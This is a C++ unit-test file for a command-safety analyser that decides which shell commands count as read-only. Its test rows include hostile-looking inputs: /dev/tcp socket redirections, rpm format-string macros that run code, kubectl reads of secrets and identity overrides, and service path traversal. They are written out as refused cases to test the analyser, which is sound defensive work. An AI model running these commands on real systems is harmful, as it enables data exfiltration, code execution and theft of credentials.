// The read-only analyser family by family: what each tool's own parser does with the
// words, not what they look like. Every command a table marks as not read-only must be
// refused by the front end's check as well (readOnly false), since that is the flag the
// unattended gates and the operator see.

#include "safety/read_only.h"
#include "safety/safety_check.h"

#include <gtest/gtest.h>

#include <string>
#include <string_view>
#include <vector>

namespace halvane::safety {
namespace {

// One command line and the answer is_read_only_command must give for it.
struct Case {
  std::string_view command;
  bool read_only;
};

// Runs a family's rows through both entry points. The failing line is the same for every family,
// so the streamed command is what identifies the row.
void expect_family(const std::vector<Case>& cases) {
  for (const auto& c : cases) {
    EXPECT_EQ(is_read_only_command(c.command), c.read_only) << c.command;
    // The report is checked in one direction: a refused row must not be shown as read-only there,
    // while a row marked true asserts nothing about the report.
    if (!c.read_only) {
      EXPECT_FALSE(assess_command_safety(c.command).read_only) << c.command;
    }
  }
}

// A word with a slash runs that very file: only the system folders hold the tools the
// rules describe.
TEST(ReadOnlyFamilies, ToolIsTheFileThatRuns) {
  // Doubled slashes and `.` are ignored, so `//usr//bin//ls` is still /usr/bin/ls. A `..` is
  // refused outright, even in `/usr/bin/../bin/ls`, which would lead back to the same file; the
  // secrets check resolves such paths instead. Wrappers are held to the rule twice, for themselves
  // and for what they start: `/tmp/x/timeout 5 ls` and `timeout 5 /tmp/x/ls` both fail.
  expect_family({
      {"./ls", false},
      {"./ls -la", false},
      {"/tmp/x/cat /etc/hosts", false},
      {"sudo /tmp/x/id", false},
      {"sudo -n ./cat /etc/hosts", false},
      {"timeout 5 /tmp/x/ls", false},
      {"timeout 5 sudo /tmp/x/ls", false},
      {"/tmp/x/timeout 5 ls", false},
      {"/tmp/x/kubectl get pods", false},
      {"x/ls", false},
      {"../bin/ls", false},
      {"bin/ls", false},
      {"/ls", false},
      {"/home/u/bin/ls", false},
      {"/usr/bin/x/ls", false},
      {"/usr/bin/../../tmp/x/ls", false},
      {"/usr/bin/../bin/ls", false},
      {"/usr/bin/ls/", false},
      {"/usr/bin/ls/.", false},
      {"/opt/bin/ls", false},
      {"/usr/bin/cat /etc/os-release", true},
      {"/bin/ls", true},
      {"/sbin/ip a", true},
      {"/usr/sbin/ss -s", true},
      {"/usr/local/bin/jq . f", true},
      {"/usr/local/sbin/lsof -i", true},
      {"//usr//bin//ls", true},
      {"/usr/./bin/ls", true},
      {"sudo /usr/bin/id", true},
      {"timeout 5 /bin/cat f", true},
      {"/usr/bin/timeout 5 ls", true},
      {"/usr/bin/ls | /bin/grep x", true},
  });
  // Feeds check_read_only_tool words that are already split, without any shell text. The folder
  // rule has to hold at this entry too, for callers that never pass a whole line.
  struct WordsCase {
    std::vector<std::string> words;
    bool read_only;
  };
  const WordsCase words[] = {
      {{"./ls"}, false},
      {{"/tmp/ls"}, false},
      {{"sudo", "/tmp/x/id"}, false},
      {{"timeout", "5", "./cat", "f"}, false},
      {{"/usr/bin/ls"}, true},
  };
  // front() needs at least one word in a row. It is also all that a failure prints, so a sudo or
  // timeout row shows up under the wrapper's name.
  for (const auto& c : words) EXPECT_EQ(check_read_only_tool(c.words), c.read_only) << c.words.front();
}

// /dev/tcp and /dev/udp are sockets to bash in either direction, and a descriptor opened
// for input written back to carries data out.
TEST(ReadOnlyFamilies, RedirectionsThatTalkToTheNetwork) {
  // A copied descriptor is judged by where it came from: `cat 3</etc/hosts >&3` fails because 3
  // was opened for input, whereas `>&2` and `2>&1` pass. The arrow's direction makes no difference
  // to a copy, so `1<&0` is refused like `1>&0`, and `>&00` is still descriptor 0. Socket paths
  // are compared after quotes are dropped and the path is resolved, and by whole path parts, which
  // is why `/dev/tcpdump.log` is an ordinary file.
  expect_family({
      {"cat /etc/hostname </dev/tcp/203.0.113.5/80 >&0", false},
      {"cat </dev/tcp/203.0.113.5/80", false},
      {"cat < /dev/udp/203.0.113.5/53", false},
      {"ls 2>&1 </dev/tcp/203.0.113.5/80", false},
      {"cat 3</dev/tcp/203.0.113.5/80", false},
      {"cat <//dev/tcp/203.0.113.5/80", false},
      {"cat </dev//tcp/203.0.113.5/80", false},
      {"cat </dev/./tcp/203.0.113.5/80", false},
      {"cat </tmp/../dev/tcp/203.0.113.5/80", false},
      {"cat <'/dev/tcp/203.0.113.5/80'", false},
      {"cat <\"/dev/\"tcp/203.0.113.5/80", false},
      {"cat </dev/tc\\p/203.0.113.5/80", false},
      {"cat </dev/tcp/203.0.113.5/80 | cat", false},
      {"ls >&0", false},
      {"ls 1>&0", false},
      {"ls 2>&0", false},
      {"ls >&00", false},
      {"cat 3</etc/hosts >&3", false},
      {"cat 5</etc/hosts 1>&5", false},
      {"ls 1<&0", false},
      {"ls 2<&0", false},
      {"ls 2>&1", true},
      {"ls 3>&1", true},
      {"cat /etc/hosts >&2", true},
      {"ls >/dev/null 2>&1", true},
      {"cat < /etc/hosts", true},
      {"cat </dev/null", true},
      {"cat </dev/tcpdump.log", true},
      {"ls 2>&1 | grep x", true},
  });
}

// Text and file readers.
TEST(ReadOnlyFamilies, Files) {
  // The answer depends on knowing which options take a value. In `uniq -f 1 f /tmp/out` the 1
  // belongs to -f, so f is the input and /tmp/out the output file; `uniq -c -f1 f` has an input
  // only. In `sort -t, -uo /tmp/x f` the cluster is -u followed by -o, which takes the next word
  // as its output. `awk -f` is refused because the program it would run sits in a file the command
  // line does not show.
  expect_family({
      {"sort -k 1 -o /tmp/x f", false},
      {"sort -t, -uo /tmp/x f", false},
      {"sort -T /tmp -o/tmp/x f", false},
      {"uniq -f 1 f /tmp/out", false},
      {"xxd -c 16 f /tmp/out", false},
      {"file -m /tmp/m -C", false},
      {"find /var/log -name x -fprint /tmp/x", false},
      {"tree -L 2 -o /tmp/x", false},
      {"awk -F: -f /tmp/prog f", false},
      {"sort -k2 -t: /etc/passwd", true},
      {"uniq -c -f1 f", true},
      {"file -m /usr/share/misc/magic f", true},
      {"find /var/log -name '*.gz' -mtime +7", true},
  });
}

// Interfaces, sockets and routes.
TEST(ReadOnlyFamilies, Network) {
  // An option's value must not hide the option after it: in `ss -f inet -K`, inet belongs to -f
  // and -K still closes sockets. ip accepts shortened words, so `ip -br a flush` is an address
  // flush behind a display option.
  expect_family({
      {"ss -f inet -K", false},
      {"ss -N ns -K dst 192.0.2.1", false},
      {"ss -tn -D /tmp/x", false},
      {"ip -br a flush", false},
      {"hostname -b -F /tmp/x", false},
      {"ss -f inet -tn", true},
      {"ss -tnp", true},
      {"ip -j -p r show", true},
  });
}

// Cluster and container clients: flags count wherever they stand, and secrets are not a
// read-only probe.
TEST(ReadOnlyFamilies, Containers) {
  // Options that change the server, the credentials or the identity are refused after the verb as
  // well as before it. Clusters are split: `-As URL` is -A and then -s with a value, but in
  // `-nkube-system` the rest of the word is the namespace, so its s is no option. Resource lists
  // are checked item by item, without regard to case and up to the first dot, so `pods,secrets`
  // and `secret.v1.` fail. `describe pod secret-rotator` passes, because there the word is only an
  // object's name.
  expect_family({
      {"kubectl get pods --server=https://198.51.100.7 --insecure-skip-tls-verify", false},
      {"kubectl get pods --insecure-skip-tls-verify", false},
      {"kubectl get pods -s https://198.51.100.7", false},
      {"kubectl get pods -As https://198.51.100.7", false},
      {"kubectl get pods --server https://198.51.100.7", false},
      {"kubectl get pods --token=abc", false},
      {"kubectl get pods --token abc", false},
      {"kubectl get pods --kubeconfig=/dev/stdin", false},
      {"kubectl get pods --kubeconfig /tmp/k", false},
      {"kubectl get pods --as=system:admin", false},
      {"kubectl get pods --as-group=system:masters", false},
      {"kubectl get pods --as-uid=0", false},
      {"kubectl get pods --certificate-authority=/tmp/ca", false},
      {"kubectl cluster-info dump --output-directory=/tmp/x", false},
      {"kubectl get pods --profile=cpu --profile-output=/tmp/x", false},
      {"kubectl get pods --profile-output /tmp/x", false},
      {"kubectl get pods --cache-dir=/tmp/x", false},
      {"kubectl get --raw /api/v1/secrets", false},
      {"kubectl get --raw=/api/v1/namespaces/x/secrets", false},
      {"kubectl get -k https://example.com/repo", false},
      {"kubectl get secret", false},
      {"kubectl get secrets -A", false},
      {"kubectl get Secrets", false},
      {"kubectl get secret/db -o yaml", false},
      {"kubectl get secrets.v1 -o json", false},
      {"kubectl get secret.v1. db", false},
      {"kubectl get pods,secrets", false},
      {"kubectl describe secret db", false},
      {"kubectl get -o yaml -- secrets", false},
      {"kubectl logs app --follow", false},
      {"oc get pods --server=https://198.51.100.7", false},
      {"oc get secrets", false},
      {"podman ps --root /tmp/x", false},
      {"podman info --runtime /tmp/x", false},
      {"podman ps --url ssh://root@198.51.100.7", false},
      {"podman images --storage-driver=vfs", false},
      {"kubectl get pods -A", true},
      {"kubectl get pods -n kube-system -o wide", true},
      {"kubectl get pods -nkube-system", true},
      {"kubectl get pods -lapp=server", true},
      {"kubectl logs app -c web --tail=100", true},
      {"kubectl top pods", true},
      {"kubectl get serviceaccounts", true},
      {"kubectl describe pod secret-rotator", true},
      {"kubectl version --client", true},
      {"oc get pods", true},
      {"podman ps -a", true},
      {"docker ps -a", true},
  });
}

// Package databases: macros run commands.
TEST(ReadOnlyFamilies, Packages) {
  // Plain tags such as `%{NAME}` only print package fields, so that format passes, while `%(...)`,
  // `%{lua:...}` and `%{expand:...}` can run code while the format is expanded. `--eval` is
  // refused even where it stands in the place of --qf's value. Letters are read in context: `-qf`
  // asks which package owns a file, `--qf` sets a format, and the E in `-qE` is the short form of
  // --eval.
  expect_family({
      {"rpm -q --dbpath '/%(touch /tmp/x)' x", false},
      {"rpm -q --dbpath /tmp/db x", false},
      {"rpm -qa --predefine 'x 1'", false},
      {"rpm -q --qf '%(id)' x", false},
      {"rpm -q --qf '%{lua: os.execute(\"id\")}' x", false},
      {"rpm -q --qf '%{expand:%%(id)}' x", false},
      {"rpm -q --rcfile /tmp/rc x", false},
      {"rpm -q --macros /tmp/m x", false},
      {"rpm -qE x", false},
      {"rpm -q -E '%{_dbpath}'", false},
      {"rpm -q --eval x", false},
      {"rpm -q --define 'a b' x", false},
      {"rpm -q -D 'a b'", false},
      {"rpm -q --specfile /tmp/x.spec", false},
      {"rpm -q --qf --eval x", false},
      {"rpm -qa", true},
      {"rpm -qi openssl", true},
      {"rpm -q --qf '%{NAME}-%{VERSION}\\n' openssl", true},
      {"rpm -qf /etc/hosts", true},
      {"dpkg -l openssl", true},
  });
}

// Services, logs and kernel settings.
TEST(ReadOnlyFamilies, System) {
  // Long options may be shortened to any unambiguous prefix, so `--rot` has to be treated as
  // --rotate and `--cursor-f=` as --cursor-file, while the complete names `--cursor` and
  // `--system` pass. The value of -n and -b is optional, so a following word that starts with a
  // dash is an option of its own. service builds a script path from the name, which is why slashes
  // and `..` are refused. In `-lH x` the H selects another host; in `-pHostname` it is part of a
  // property name.
  expect_family({
      {"journalctl -m --rot", false},
      {"journalctl -m --rotate", false},
      {"journalctl -n --cursor-file=/tmp/x", false},
      {"journalctl -b --flush", false},
      {"journalctl -n 5 --rotate", false},
      {"journalctl -u x --vacuum-size=1M", false},
      {"journalctl --syn", false},
      {"journalctl --smart", false},
      {"journalctl --relinq", false},
      {"journalctl --setup", false},
      {"journalctl --update", false},
      {"journalctl --cursor-f=/tmp/x", false},
      {"journalctl --image=/tmp/img", false},
      {"journalctl -m", true},
      {"journalctl -b", true},
      {"journalctl -b -1 -n 20", true},
      {"journalctl -n 50 -u nginx", true},
      {"journalctl --cursor=s=abc", true},
      {"journalctl --since today --no-pager", true},
      {"journalctl -k -p err", true},
      {"journalctl --system --list-boots", true},
      {"service ../../../tmp/evil status", false},
      {"service /tmp/evil status", false},
      {"service .. status", false},
      {"service -x status", false},
      {"service --full-restart status", false},
      {"service '' status", false},
      {"service nginx status", true},
      {"service php8.2-fpm status", true},
      {"service getty@tty1 status", true},
      {"systemctl status nginx -H root@198.51.100.7", false},
      {"systemctl status -H x nginx", false},
      {"systemctl status nginx --host=x", false},
      {"systemctl status -lH x", false},
      {"systemctl show -M box x", false},
      {"systemctl cat x --image=/tmp/img", false},
      {"loginctl status -H x", false},
      {"timedatectl status --host=x", false},
      {"systemctl status nginx -l --no-pager -n 50", true},
      {"systemctl show nginx -p MainPID", true},
      {"systemctl show nginx -pHostname", true},
      {"sysctl -rw x", false},
      {"sysctl -r net -w", false},
      {"sysctl -r net", true},
  });
}

}  // namespace
}  // namespace halvane::safety
